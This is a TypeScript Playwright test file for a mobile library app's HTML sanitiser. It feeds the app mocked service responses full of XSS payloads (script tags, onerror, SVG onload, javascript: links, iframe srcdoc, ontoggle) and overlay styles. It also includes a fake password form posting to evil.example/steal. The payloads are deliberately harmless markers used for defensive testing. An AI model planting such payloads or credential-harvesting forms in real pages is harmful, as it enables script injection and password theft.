// Service markup that tries to run: the home panel and its "more" answer carry scripts, event
// handlers, javascript: links, SVG with script, a form that posts elsewhere, and styles that
// would hide the app or lay a page of their own over it. Nothing of it may run or send anything,
// and the harmless parts are shown. The page ignores the service's content policy here, which
// would stop inline code anyway: the sanitiser has to hold on its own.
import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { journey, loginDemo, shot, topScreen } from './harness.ts'

const j = journey()

const RUN = (tag: string) => `(window.__ran = window.__ran || []).push('${tag}')`

const FIRST_PAGE = `
<div class="tv-panel-act"><span class="tv-panel-act-text"><b>馆员推荐</b>：本周新书《雾港来信》</span></div>
<script>${RUN('script')}</script>
<img src="/images/missing.png" alt="" onerror="${RUN('onerror')}">
<a class="tv-panel-act" href="javascript:${RUN('js-link')}">点这里领奖品</a>
<svg width="20" height="20" onload="${RUN('svg-onload')}"><script>${RUN('svg-script')}</script><circle cx="10" cy="10" r="8"/></svg>
<style>.tv-window{visibility:hidden}</style>
<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请重新输入密码"><button type="submit">提交密码</button></form>
<a class="tv-panel-more" data-url="/commonapi/ad" data-page="2">查看更多</a>`

const SECOND_PAGE = `
<a class="tv-panel-act" data-route="/menu/lib"><span class="tv-panel-act-text">去看看我的书库</span></a>
<iframe srcdoc="<script>parent.${RUN('iframe')}</script>"></iframe>
<div style="position:fixed;left:0;top:0;right:0;bottom:0;z-index:99999;background:#fff">请联系客服</div>
<details open ontoggle="${RUN('ontoggle')}"><summary>更多说明</summary></details>
<math><mi xlink:href="javascript:${RUN('math')}">x</mi></math>`

/** What of the markup ran, as it recorded itself. */
const ran = (page: Page) => page.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)

/** A phone as the harness makes it, but one that ignores the content policy. */
async function phoneWithoutPolicy() {
  const context = await j.browser.newContext({
    baseURL: j.service.url,
    viewport: { width: 390, height: 844 },
    deviceScaleFactor: 2,
    isMobile: true,
    hasTouch: true,
    locale: 'zh-CN',
    serviceWorkers: 'block',
    bypassCSP: true,
  })
  await context.addInitScript(() => localStorage.setItem('tovaqi:app_version', '"02.31.0005"'))
  return context
}

/** Whether the element is what a finger at its centre touches. */
const touchable = (page: Page, selector: string, text: string) =>
  topScreen(page)
    .locator(selector, { hasText: text })
    .evaluate((el) => {
      const r = el.getBoundingClientRect()
      const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      return r.width > 0 && r.height > 0 && !!top && el.contains(top)
    })

describe('hostile service markup', () => {
  it('runs nothing and shows the harmless parts of the panel and its next page', async () => {
    const context = await phoneWithoutPolicy()
    const page = await context.newPage()
    const outside: string[] = []
    page.on('request', (r) => {
      if (!r.url().startsWith(j.service.url)) outside.push(r.url())
    })
    // the service's own answer, with hostile markup in place of its panel
    await context.route('**/commonapi/ad*', async (route) => {
      const req = route.request()
      const fields = new URLSearchParams(req.postData() ?? new URL(req.url()).search)
      const second = fields.get('p') === '2'
      const real = await route.fetch()
      const html = second ? SECOND_PAGE : FIRST_PAGE
      await route.fulfill({ response: real, json: { ...(await real.json()), msg: html, html } })
    })
    await loginDemo(page)
    const panel = topScreen(page).locator('.tv-dynamic__panel')
    await expect.poll(() => panel.innerText()).toContain('馆员推荐')

    expect(await touchable(page, '.tv-panel-act', '本周新书《雾港来信》')).toBe(true)
    expect(await touchable(page, 'a', '点这里领奖品')).toBe(true)
    await topScreen(page).locator('a', { hasText: '点这里领奖品' }).click()
    // a form in service markup is not the app's: nothing of it can be filled in or sent
    expect(await panel.getByRole('button', { name: '提交密码' }).count()).toBe(0)
    expect(await panel.getByPlaceholder('请重新输入密码').count()).toBe(0)
    await shot(page, 'hostile-markup')

    await panel.locator('.tv-panel-more').click()
    await expect.poll(() => panel.innerText()).toContain('去看看我的书库')
    expect(await touchable(page, '.tv-panel-act', '去看看我的书库')).toBe(true)
    expect(await panel.innerText()).toContain('更多说明')
    // settled: every picture has loaded or failed, and a toggle event would have had its task
    await expect
      .poll(() =>
        panel
          .locator('img')
          .evaluateAll((els) => els.every((e) => (e as HTMLImageElement).complete)),
      )
      .toBe(true)
    await page.evaluate(
      () => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r))),
    )

    expect(await ran(page)).toBeUndefined()
    expect(outside).toEqual([])
    expect(
      await page
        .locator('.tv-window')
        .evaluateAll((els) => els.map((e) => e.getAttribute('data-window'))),
    ).toEqual(['menu_dynamic'])

    // the harmless route link still opens its screen
    await topScreen(page).locator('.tv-panel-act', { hasText: '去看看我的书库' }).click()
    await expect
      .poll(() =>
        page
          .locator('.tv-window')
          .evaluateAll((els) => els.map((e) => e.getAttribute('data-window'))),
      )
      .toEqual(['menu_dynamic', 'menu_lib'])
    await context.close()
  })
})
